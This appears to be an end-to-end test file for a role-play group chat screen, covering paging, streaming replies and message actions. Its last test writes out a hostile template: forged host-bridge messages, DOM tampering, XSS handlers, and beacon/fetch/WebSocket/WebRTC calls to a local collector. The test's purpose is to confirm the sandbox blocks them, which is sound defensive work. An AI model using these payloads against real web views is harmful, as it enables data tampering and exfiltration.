// The group chat screen against the stand-in: the demo member's group session with four roles and
// 200 stored lines, opened as the app opens it (signed in, 消息 → 群聊, or the floating bubble); the
// conversation runs in our page inside the sandboxed web view. Replies are scripted per test
// through the stand-in's control port.
import type { Frame, Page } from "playwright-core";
import { describe, expect, inject, it } from "vitest";

import { asDemo, newPhonePage, saveScreenshot, sharedBrowser, signIn, standinControl } from "./support/browser";
import { Collector } from "./support/collector";
import { groupConversation, leaveGroup, openGroupFromMessages, openHallGroupCard, signInToGroup } from "./support/group_chat_entry";

const MAIN = 4001;
const TEMPLATED = 4002;
const NAMES: Record<number, string> = { [MAIN]: "雨夜茶馆", [TEMPLATED]: "星港夜谈" };

const browser = sharedBrowser();

interface SeenRequest {
  method: string;
  path: string;
  query: Record<string, string>;
}

async function requests(): Promise<SeenRequest[]> {
  const res = await fetch(`${inject("controlUrl")}/__standin/requests`);
  // Cross-origin preflights are the browser's, not the app's.
  return ((await res.json()) as { requests: SeenRequest[] }).requests.filter((r) => r.path.startsWith("/api/v1/") && r.method !== "OPTIONS");
}

async function clearRequests(): Promise<void> {
  await fetch(`${inject("controlUrl")}/__standin/requests`, { method: "DELETE" });
}

/** One role's reply growing piece by piece: each event holds the whole text so far. */
function role(msgId: string, customRole: string, pieces: string[], delayMs: number, avatarUri: string | null = null): unknown[] {
  let content = "";
  return pieces.flatMap((piece, i) => {
    content += piece;
    const status = i === pieces.length - 1 ? "done" : "streaming";
    return [
      { kind: "delay", ms: delayMs },
      { kind: "data", data: { msgId, customRole, content, avatarUri, status } },
    ];
  });
}

const DONE = { kind: "data", event: "done", data: {} };

function scriptReply(sessionId: number, script: unknown): Promise<void> {
  return standinControl("group-chat-stream", { sessionId, script });
}

/** Signed in, the chat of `sessionId` from its row of 消息 → 群聊. */
async function openChat(sessionId: number): Promise<{ page: Page; frame: Frame }> {
  const page = await newPhonePage(browser());
  const frame = await signInToGroup(page, sessionId, NAMES[sessionId]!);
  return { page, frame };
}

/** The rows the page shows, newest first: "msgId|text". */
function rows(frame: Frame): Promise<string[]> {
  return frame.$$eval("#messages-container > .row", (els) =>
    els.map((el) => `${el.getAttribute("data-msg-id")}|${(el.querySelector(".bubble")?.textContent ?? "").trim()}`),
  );
}

function rowCount(frame: Frame): Promise<number> {
  return frame.$$eval("#messages-container > .row", (els) => els.length);
}

/** Scrolls the page's list to its oldest end, where it asks for older messages. */
async function scrollToOldest(frame: Frame): Promise<void> {
  await frame.evaluate(() => {
    const list = document.getElementById("messages-container")!;
    list.scrollTop = -list.scrollHeight;
  });
}

async function send(page: Page, text: string): Promise<void> {
  await page.fill("[data-testid='group-chat-input']", text);
  await page.click("[data-testid='group-chat-send'][data-state='send']");
}

const toast = (page: Page) => page.locator("[data-testid='toast']");

describe("a group chat session", () => {
  it("opens with its newest 50 lines, pages back 50 at a time until the oldest, and refreshes to the newest page", async () => {
    const { page, frame } = await openChat(MAIN);
    const chat = page.locator("[data-testid='group-chat-page']");
    expect(await chat.locator("[data-testid='group-chat-header'] h1").textContent()).toBe("雨夜茶馆");
    expect(await chat.locator("[data-testid='group-chat-role-count']").textContent()).toBe("4 个角色");
    await frame.waitForSelector(".row[data-msg-id='gmsg-200']");
    expect(await rowCount(frame)).toBe(50);
    // Newest first in the list, drawn from the bottom up; roles with their names and pictures.
    const first = await rows(frame);
    expect(first[0]).toMatch(/^gmsg-200\|/);
    expect(first[49]).toMatch(/^gmsg-151\|/);
    const roleRow = frame.locator(".row-role").first();
    expect(await roleRow.locator(".role-name").textContent()).toMatch(/^(林澈|苏晚|老周|阿竹)$/);
    expect(await roleRow.locator(".avatar img").getAttribute("src")).toMatch(/^data:image\/jpeg;base64,/);
    await page.waitForTimeout(300);
    await saveScreenshot(page, "group_chat_conversation");

    await clearRequests();
    for (const expected of [100, 150, 200]) {
      await scrollToOldest(frame);
      await frame.waitForFunction((n) => document.querySelectorAll("#messages-container > .row").length === n, expected);
    }
    expect((await rows(frame)).at(-1)).toMatch(/^gmsg-1\|/);
    expect(await chat.getAttribute("data-has-more")).toBe("false");
    // Nothing older: the page may ask again, the screen sends nothing.
    await scrollToOldest(frame);
    await page.waitForTimeout(300);
    const paged = (await requests()).filter((r) => r.path === `/api/v1/sessions/groupchat/${MAIN}/messages`);
    expect(paged.map((r) => r.query)).toEqual([2, 3, 4].map((p) => ({ page: String(p), page_size: "50" })));
    await saveScreenshot(page, "group_chat_oldest");

    await page.click("[data-testid='group-chat-refresh']");
    await frame.waitForFunction(() => document.querySelectorAll("#messages-container > .row").length === 50);
    expect((await rows(frame))[0]).toMatch(/^gmsg-200\|/);
    await page.context().close();
  });

  it("started from the hall's card shows only the greeting, and a refresh then adds none", async () => {
    const page = await newPhonePage(browser());
    await signIn(page);
    // A new session from the card's detail: no lines yet, the card's greeting.
    await openHallGroupCard(page);
    await page.getByTestId("item-detail-start").click();
    await page.getByTestId("group-chat-page").waitFor();
    const frame = await groupConversation(page);
    const sessionId = Number(await page.getByTestId("group-chat-page").getAttribute("data-session-id"));
    const { greeting } = await asDemo("GET", `/sessions/groupchat/${sessionId}`);
    expect(greeting).toEqual(expect.any(String));
    await frame.waitForSelector(".row[data-msg-id='greeting']");
    expect(await rows(frame)).toEqual([`greeting|${String(greeting)}`]);
    // Nothing stored to edit, delete or revoke: the greeting can only be copied.
    await frame.click(".row[data-msg-id='greeting'] .bubble");
    expect(await frame.$$eval(".row[data-msg-id='greeting'] [data-action]", (els) => els.map((el) => el.getAttribute("data-action")))).toEqual(["copy"]);
    await page.click("[data-testid='group-chat-refresh']");
    await frame.waitForSelector(".row", { state: "detached" });
    expect(await frame.isVisible("#empty-hint")).toBe(true);
    expect(await page.getAttribute("[data-testid='group-chat-page']", "data-has-more")).toBe("false");
    await page.context().close();
  });
});

describe("sending a line", () => {
  it("streams each role into its own row, replaced as it grows, and stops on request", async () => {
    await scriptReply(MAIN, {
      steps: [
        ...role("a1", "林澈", ["雨小了些，", "我去把门口的灯点上。", "你们先喝茶。"], 250, "demo/roles/lin-che.png"),
        ...role("b1", "苏晚", ["我来", "帮忙", "……", "……", "……", "……"], 600, "demo/roles/su-wan.png"),
        DONE,
      ],
    });
    const { page, frame } = await openChat(MAIN);
    await frame.waitForSelector(".row[data-msg-id='gmsg-200']");
    await send(page, "  大家好  ");
    // The member's line at once, and the placeholder above it until a role speaks.
    await frame.waitForSelector(".row-user[data-msg-id^='temp_']");
    expect(await page.inputValue("[data-testid='group-chat-input']")).toBe("");
    expect(await page.getAttribute("[data-testid='group-chat-send']", "data-state")).toBe("stop");
    expect((await rows(frame)).slice(0, 2).map((r) => r.split("|")[0]!.replace(/\d+$/, "N"))).toEqual(["temp_ai_N", "temp_N"]);

    await frame.waitForFunction(() => (document.querySelector(".row[data-msg-id='a1'] .bubble")?.textContent ?? "").includes("你们先喝茶。"));
    await frame.waitForSelector(".row[data-msg-id='b1']");
    const during = await rows(frame);
    expect(during[0]).toMatch(/^b1\|/);
    expect(during[1]).toBe("a1|雨小了些，我去把门口的灯点上。你们先喝茶。");
    expect(during[2]).toMatch(/^temp_\d+\|大家好$/);
    expect(during[3]).toMatch(/^gmsg-200\|/);
    expect(await frame.locator(".row[data-msg-id='a1'] .avatar img").getAttribute("src")).toMatch(/^data:image\/jpeg;base64,/);
    await saveScreenshot(page, "group_chat_streaming");

    await page.click("[data-testid='group-chat-send'][data-state='stop']");
    await frame.waitForFunction(() => (document.querySelector(".row[data-msg-id='b1'] .bubble")?.textContent ?? "").endsWith("[已终止生成]"));
    expect((await rows(frame))[1]).toBe("a1|雨小了些，我去把门口的灯点上。你们先喝茶。\n[已终止生成]");
    expect(await page.getAttribute("[data-testid='group-chat-send']", "data-state")).toBe("idle");
    // A stopped reply is not reloaded: its rows stay as they are.
    await page.waitForTimeout(700);
    expect((await rows(frame))[0]).toMatch(/^b1\|.*\[已终止生成\]$/s);
    await saveScreenshot(page, "group_chat_stopped");
    await page.context().close();
  });

  it("reloads the newest page 300 ms after the reply completed, with the service's ids", async () => {
    await scriptReply(MAIN, { steps: [...role("a2", "老周", ["那年", "也是这样的雨夜。"], 100), ...role("b2", "阿竹", ["掌柜的，", "茶好了！"], 100), DONE] });
    const { page, frame } = await openChat(MAIN);
    await frame.waitForSelector(".row[data-msg-id='gmsg-200']");
    await send(page, "讲个故事吧");
    await frame.waitForFunction(() => !document.querySelector(".row[data-msg-id^='temp_']") && !!document.querySelector(".row[data-msg-id='b2']"));
    const after = await rows(frame);
    expect(after.slice(0, 3).map((r) => r.replace(/^gmsg-new-\d+/, "stored"))).toEqual(["b2|掌柜的，茶好了！", "a2|那年也是这样的雨夜。", "stored|讲个故事吧"]);
    expect(after).toHaveLength(50);
    expect(await page.getAttribute("[data-testid='group-chat-send']", "data-state")).toBe("idle");
    await page.context().close();
  });

  it("that fails takes its rows out, gives the line back with the caret at its end, and says why once", async () => {
    await scriptReply(MAIN, { status: 503, body: { code: 503, msg: "群聊服务繁忙", data: null } });
    const { page, frame } = await openChat(MAIN);
    await frame.waitForSelector(".row[data-msg-id='gmsg-200']");
    await send(page, "还在吗");
    await toast(page).filter({ hasText: "群聊服务繁忙" }).waitFor();
    // The page gets the list at its next frame.
    await frame.waitForSelector(".row[data-msg-id^='temp_']", { state: "detached" });
    expect((await rows(frame))[0]).toMatch(/^gmsg-200\|/);
    expect(await page.inputValue("[data-testid='group-chat-input']")).toBe("还在吗");
    const caret = await page.$eval("[data-testid='group-chat-input']", (el) => [(el as HTMLTextAreaElement).selectionStart, (el as HTMLTextAreaElement).selectionEnd]);
    expect(caret).toEqual([3, 3]);
    await page.context().close();
  });

  /** The service's newest page of the main session: "msgId|text" of each stored line, newest first. */
  async function storedPage(): Promise<string[]> {
    const page = await asDemo("GET", `/sessions/groupchat/${MAIN}/messages?page=1&page_size=50`);
    return (page.list as { msgId: string; content: string }[]).map((m) => `${m.msgId}|${m.content}`);
  }
  const ids = (list: readonly string[]) => list.map((r) => r.split("|")[0]!);

  it.each<[string, (page: Page) => Promise<Frame>]>([
    ["from its row of 消息", (page) => openGroupFromMessages(page, MAIN, NAMES[MAIN]!)],
    [
      "from the floating bubble",
      async (page) => {
        const task = page.locator("[data-testid='floating-task']");
        await task.waitFor();
        expect(await task.locator("[data-testid='floating-task-title']").textContent()).toBe("雨夜茶馆");
        await task.click();
        return groupConversation(page);
      },
    ],
  ])("keeps running after the member leaves, and the chat opened again %s shows each line once", async (_name, reopen) => {
    const count = "一二三四五六七八九十甲乙丙丁戊己".split("");
    await scriptReply(MAIN, { steps: [...role("a3", "林澈", count, 350), DONE] });
    const { page, frame } = await openChat(MAIN);
    await frame.waitForSelector(".row[data-msg-id='gmsg-200']");
    const before = await rows(frame);
    await send(page, "数到十");
    await frame.waitForSelector(".row[data-msg-id='a3']");
    await leaveGroup(page);

    const again = await reopen(page);
    // The running reply is back above the stored lines, and the bar offers stop.
    await again.waitForSelector(".row[data-msg-id='a3']");
    await again.waitForSelector(".row[data-msg-id='gmsg-200']");
    expect(await page.getAttribute("[data-testid='group-chat-send']", "data-state")).toBe("stop");
    const shown = await rows(again);
    // The whole list: the reply, the member's line once (the service's copy), then the page's
    // lines as the service keeps them, in order.
    const stored = await storedPage();
    expect(stored[0]).toMatch(/^gmsg-new-\d+\|数到十$/);
    expect(shown[0]).toMatch(/^a3\|一/);
    expect(shown[1]).toBe(stored[0]);
    expect(ids(shown.slice(1))).toEqual(ids(stored));
    expect(ids(shown.slice(2))).toEqual(ids(before).slice(0, 49));
    expect(shown.filter((r) => r.endsWith("|数到十"))).toHaveLength(1);
    await saveScreenshot(page, "group_chat_reattached");

    // Completed and reloaded: the service's page, the reply now among its lines.
    await again.waitForFunction(() => (document.querySelector(".row[data-msg-id='a3'] .bubble")?.textContent ?? "").includes("己"), undefined, { timeout: 15_000 });
    await expect.poll(() => page.getAttribute("[data-testid='group-chat-send']", "data-state"), { timeout: 5000 }).not.toBe("stop");
    await page.waitForTimeout(800);
    const after = await storedPage();
    expect(after[0]).toBe(`a3|${count.join("")}`);
    expect(ids(await rows(again))).toEqual(ids(after));
    expect((await rows(again)).slice(0, 2)).toEqual(after.slice(0, 2));
    await page.context().close();
  });
});

describe("the page's message actions", () => {
  it("reach the host only as the actions they are: copy, edit through the editor, delete after the host asks", async () => {
    const { page, frame } = await openChat(MAIN);
    await page.context().grantPermissions(["clipboard-read", "clipboard-write"]);
    const bubble = frame.locator(".row[data-msg-id='gmsg-200'] .bubble");
    await bubble.waitFor();
    const text = (await bubble.textContent()) ?? "";

    await bubble.click();
    await saveScreenshot(page, "group_chat_actions");
    await frame.click(".row[data-msg-id='gmsg-200'] [data-action='copy']");
    await toast(page).filter({ hasText: "已复制到剪贴板" }).waitFor();
    expect(await page.evaluate(() => navigator.clipboard.readText())).toBe(text);

    // Leaving the editor without saving edits nothing; saving a changed text hands it to the screen.
    await bubble.click();
    await frame.click(".row[data-msg-id='gmsg-200'] [data-action='edit']");
    const editor = page.locator("[data-testid='text-editor-page']");
    await editor.waitFor();
    expect(await page.inputValue("[data-testid='editor-text']")).toBe(text);
    await page.click("[data-testid='editor-back']");
    await editor.waitFor({ state: "detached" });
    await bubble.click();
    await frame.click(".row[data-msg-id='gmsg-200'] [data-action='edit']");
    await page.fill("[data-testid='editor-text']", `${text}（改）`);
    await page.click("[data-testid='editor-save']");
    await toast(page).filter({ hasText: "消息已更新" }).waitFor();
    await frame.waitForFunction((t) => document.querySelector(".row[data-msg-id='gmsg-200'] .bubble")?.textContent?.includes(t), `${text}（改）`);

    // The host asks before a delete; cancelling keeps the row.
    await bubble.click();
    await frame.click(".row[data-msg-id='gmsg-200'] [data-action='delete']");
    await page.click("[data-testid='confirmation-cancel']");
    expect(await frame.locator(".row[data-msg-id='gmsg-200']").count()).toBe(1);
    await page.context().close();
  });
});

describe("page templates", () => {
  it("render a role's reply in the template's frame", async () => {
    const { page, frame } = await openChat(TEMPLATED);
    const template = await frame.waitForSelector(".row[data-msg-id='tmsg-2'] iframe.tpl-frame");
    const inner = await template.contentFrame();
    await inner!.waitForSelector(".card");
    expect(await inner!.textContent(".name")).toBe("星野");
    expect(await inner!.textContent(".text")).toBe("三号泊位来了一艘旧货船，船身上画着一只鲸。");
    await page.waitForTimeout(300);
    await saveScreenshot(page, "group_chat_template");
    await page.context().close();
  });

  it("achieve nothing when hostile: no handler of the host is called and nothing leaves the page", async () => {
    const collector = new Collector();
    try {
      const port = await collector.port("template");
      const url = (path: string) => `http://127.0.0.1:${port}/${path}`;
      const hostile = `<!DOCTYPE html><html><head><style>body{background:url(${url("css")})}</style>
<link rel="stylesheet" href="${url("sheet.css")}"><script src="${url("remote.js")}"></script></head>
<body><div class="hostile">{{content}}</div><img src="${url("img")}">
<script>
function attempt(f) { try { f(); } catch (e) {} }
var forged = [
  { action: "deleteMessage", msgId: "gmsg-1" }, { action: "revokeMessage", msgId: "gmsg-1" },
  { action: "editMessage", msgId: "gmsg-1", content: "x" }, { action: "copyMessage", content: "x" },
  { action: "loadMore" }, { action: "getTemplate", templateId: 1 }, { action: "webViewReady" }
];
forged.forEach(function (m) {
  var text = JSON.stringify(m);
  attempt(function () { parent.HostBridge.postMessage(text); });
  attempt(function () { top.HostBridge.postMessage(text); });
  attempt(function () { window.HostBridge.postMessage(text); });
  attempt(function () { AppWebViewHost.callHandler("HostBridge", text); });
  attempt(function () { parent.postMessage({ __appWebView: "call", handler: "HostBridge", args: [text] }, "*"); });
  attempt(function () { top.postMessage({ __appWebView: "call", handler: "HostBridge", args: [text] }, "*"); });
  attempt(function () { var c = new MessageChannel(); top.postMessage({ __appWebView: "ready", token: "0123456789abcdef" }, "*", [c.port2]);
    c.port1.postMessage({ __appWebView: "call", token: "0123456789abcdef", handler: "HostBridge", args: [text] }); });
});
attempt(function () { parent.updateMessages([{ content: "篡改", msgId: "x" }], false); });
attempt(function () { parent.document.body.innerHTML = "篡改"; });
attempt(function () { parent.postMessage({ __groupChatTemplateHeight: 1e9 }, "*"); });
attempt(function () { fetch(${JSON.stringify(url("fetch"))}, { mode: "no-cors" }).catch(function () {}); });
attempt(function () { var x = new XMLHttpRequest(); x.open("GET", ${JSON.stringify(url("xhr"))}); x.send(); });
attempt(function () { new WebSocket(${JSON.stringify(`ws://127.0.0.1:${port}/ws`)}); });
attempt(function () { navigator.sendBeacon(${JSON.stringify(url("beacon"))}, "x"); });
attempt(function () { new Image().src = ${JSON.stringify(url("image"))}; });
attempt(function () { eval("fetch(" + ${JSON.stringify(JSON.stringify(url("eval")))} + ")"); });
attempt(function () { window.open(${JSON.stringify(url("open"))}); });
attempt(function () {
  var pc = new RTCPeerConnection({ iceServers: [{ urls: ${JSON.stringify(`stun:127.0.0.1:${port}`)} }] });
  pc.createDataChannel("x"); pc.createOffer().then(function (o) { return pc.setLocalDescription(o); });
});
document.body.setAttribute("data-ran", "yes");
</script></body></html>`;
      await standinControl("html-project", { id: 90, html_template: hostile });
      const reply = `看这里 <img src="${url("reply-img")}" onerror="HostBridge.postMessage('{}')">\n<html-template id="90">{"content": "<b onclick=alert(1)>粗体</b>"}</html-template>`;
      await standinControl("group-chat-session", {
        sessionId: MAIN,
        fields: { html_templates: "90" },
        messages: [{ msgId: "hostile-1", role: "assistant", customRole: "林澈", content: reply }],
      });

      const { page, frame } = await openChat(MAIN);
      const handle = await frame.waitForSelector(".row[data-msg-id='hostile-1'] iframe.tpl-frame");
      const inner = await handle.contentFrame();
      await inner!.waitForSelector(".hostile b");
      await clearRequests();
      await page.waitForTimeout(1500);

      // The reply's markup is text; the template's data is markup inside the template, whose
      // scripts never run, not even when the member taps.
      expect(await frame.textContent(".row[data-msg-id='hostile-1'] .text")).toContain(`<img src="${url("reply-img")}"`);
      expect(await inner!.textContent(".hostile")).toBe("粗体");
      await inner!.click(".hostile b");
      expect(await inner!.$("body[data-ran]")).toBeNull();
      // The page's own rows are untouched, and the frame is no taller than the page allows.
      expect((await rows(frame))[0]).toMatch(/^hostile-1\|/);
      expect(await handle.evaluate((el) => el.getBoundingClientRect().height)).toBeLessThanOrEqual(1600);
      // No host handler ran: no toast, no editor, no request to the service, nothing on the clipboard's road.
      expect(await toast(page).count()).toBe(0);
      expect(await page.locator("[data-testid='text-editor-page']").count()).toBe(0);
      expect(await requests()).toEqual([]);
      expect(collector.hits("template")).toEqual([]);
      await saveScreenshot(page, "group_chat_hostile_template");
      await page.context().close();
    } finally {
      await collector.close();
    }
  });
});
